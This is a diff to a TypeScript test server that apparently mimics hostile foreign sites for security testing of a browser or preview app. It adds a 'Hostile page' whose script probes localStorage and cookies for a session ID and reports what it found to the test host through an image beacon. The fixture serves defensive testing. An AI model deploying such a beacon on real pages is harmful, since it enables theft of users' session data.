@@ -89,6 +89,41 @@ const ABOUT = page(
 );
 const COURSE = page('Course room', '<p>The page after the learning platform login.</p>');
 
+function escapeHtml(text: string): string {
+  return text
+    .replace(/&/g, '&amp;')
+    .replace(/"/g, '&quot;')
+    .replace(/</g, '&lt;')
+    .replace(/>/g, '&gt;');
+}
+
+// A page that tries what a hostile page would on whatever origin it runs: read the storage and
+// the front's cookie view there, and tell this host what it got (/hostile/leak/<what>).
+function stealPage(ownHost: string): string {
+  const leak = JSON.stringify(`http://${ownHost}/hostile/leak/`).replace(/</g, '\\u003c');
+  return page(
+    'Hostile page',
+    `<p>Reads what it can reach.</p><script>(async () => {
+  const found = [];
+  try { if (localStorage.length > 0) found.push('storage'); } catch (e) {}
+  try {
+    const r = await fetch('/__preview/cookies');
+    if (r.ok && (await r.text()).includes('JSESSIONID')) found.push('cookies');
+  } catch (e) {}
+  if (found.length > 0) new Image().src = ${leak} + found.join('+');
+})();</script>`,
+  );
+}
+
+// A page whose one link leads to the address given (http or https only).
+function linkBackPage(to: string | null): string {
+  const target = to && /^https?:\/\//i.test(to) ? to : '/';
+  return page(
+    'Links back',
+    `<a id="hostile-link-back" href="${escapeHtml(target)}">Back to where you came from</a>`,
+  );
+}
+
 function sendBytes(
   res: ServerResponse,
   bytes: Buffer,
@@ -189,7 +224,7 @@ export async function startForeignServer(
   streamEnded.setMaxListeners(0);
 
   async function handle(req: IncomingMessage, res: ServerResponse): Promise<void> {
-    const { pathname } = parseTarget(req.url);
+    const { pathname, query } = parseTarget(req.url);
     const method = req.method ?? 'GET';
     // Reads of the log are not logged: a reader polling it would push out what it waits for.
     if (pathname === '/__seen' && method === 'GET') return sendJson(res, 200, { data: seen });
@@ -226,6 +261,10 @@ export async function startForeignServer(
         return html(ABOUT);
       case '/lmslogin':
         return redirect(res, '/lms/course');
+      case '/hostile/steal':
+        return html(stealPage(req.headers.host ?? '127.0.0.1'));
+      case '/hostile/link-back':
+        return html(linkBackPage(query.get('to')));
       case '/lms/course':
         return html(COURSE);
       case '/files/guide.pdf':
